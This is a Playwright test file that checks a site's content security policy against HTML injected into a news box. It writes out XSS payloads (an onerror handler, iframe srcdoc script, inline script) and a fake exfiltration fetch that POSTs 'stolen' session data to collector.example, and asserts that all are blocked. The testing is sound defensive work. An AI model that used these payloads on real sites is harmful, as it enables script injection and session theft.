// The page's content policy holds where the sanitiser did not: HTML put straight into the page, as the
// operator's arrives, runs none of its scripts, and nothing reaches a host outside the policy.
import type { Page } from '@playwright/test';
import { expect, type PolicyViolation, test } from './fixtures';
import { openHome, openTab } from './steps/home';
import { servedPolicy } from './texts';

const outside = 'https://collector.example';

/** The news item's box of operator HTML, open. */
async function openNewsText(page: Page) {
  await openHome(page);
  await openTab(page, 'news_page');
  await page.getByText('Record jackpot this Friday').click();
  const box = page.locator('.news-text');
  await expect(box).toBeVisible();
  return box;
}

/**
 * The distinct things the policy blocked, as "directive blocked". The page carries the policy and the server
 * sends it too: each of the two reports what it blocks.
 */
const blockedOf = (violations: readonly PolicyViolation[]) => [
  ...new Set(violations.map((v) => `${v.directive} ${v.blocked}`)),
];

/** Every request the page made to the host outside the policy. */
function outsideRequests(page: Page): string[] {
  const reached: string[] = [];
  void page.route(`${outside}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ contentType: 'text/javascript', body: 'window.outsideRan = true;' });
  });
  return reached;
}

test('the preview server sends the policy the page carries', async ({ page }) => {
  const reply = await page.goto('/');
  expect(reply?.headers()['content-security-policy']).toBe(servedPolicy());
});

test('HTML put into the page past the sanitiser runs none of its scripts, and each is reported', async ({
  page,
  policyViolations,
}) => {
  const box = await openNewsText(page);
  await box.evaluate((element) => {
    element.innerHTML = [
      '<img class="injected" src="/demo/images/missing.png" onerror="window.injectedRan = \'handler\'">',
      '<iframe class="injected" srcdoc="<script>parent.injectedRan = \'frame\'</script>"></iframe>',
    ].join('');
  });
  // The picture has failed to load: its handler had its chance.
  await expect
    .poll(() => box.locator('img.injected').evaluate((img: HTMLImageElement) => img.complete))
    .toBe(true);
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = "window.injectedRan = 'script'";
    document.body.append(script);
  });

  const expected = ['script-src-attr inline', 'script-src-elem inline'];
  await expect.poll(() => blockedOf(policyViolations.seen).sort()).toEqual(expected);
  expect(blockedOf(policyViolations.take()).sort()).toEqual(expected);
  expect(await page.evaluate(() => (window as { injectedRan?: string }).injectedRan)).toBeUndefined();
});

test('nothing reaches a host outside the policy: no call, no picture, no script', async ({
  page,
  policyViolations,
}) => {
  const reached = outsideRequests(page);
  const box = await openNewsText(page);

  const call = await page.evaluate(
    (address) =>
      fetch(`${address}/steal?session=1`, { method: 'POST', body: 'stolen' }).then(
        () => 'reached',
        () => 'refused',
      ),
    outside,
  );
  expect(call).toBe('refused');
  await box.evaluate((element, address) => {
    element.innerHTML = `<img class="injected" src="${address}/pixel.png?session=1">`;
    const script = document.createElement('script');
    script.src = `${address}/tracker.js`;
    document.body.append(script);
  }, outside);

  const expected = [
    `connect-src ${outside}/steal?session=1`,
    `img-src ${outside}/pixel.png?session=1`,
    `script-src-elem ${outside}/tracker.js`,
  ];
  await expect.poll(() => blockedOf(policyViolations.seen).sort()).toEqual(expected);
  expect(blockedOf(policyViolations.take()).sort()).toEqual(expected);
  expect(reached).toEqual([]);
  expect(await page.evaluate(() => (window as { outsideRan?: boolean }).outsideRan)).toBeUndefined();
});
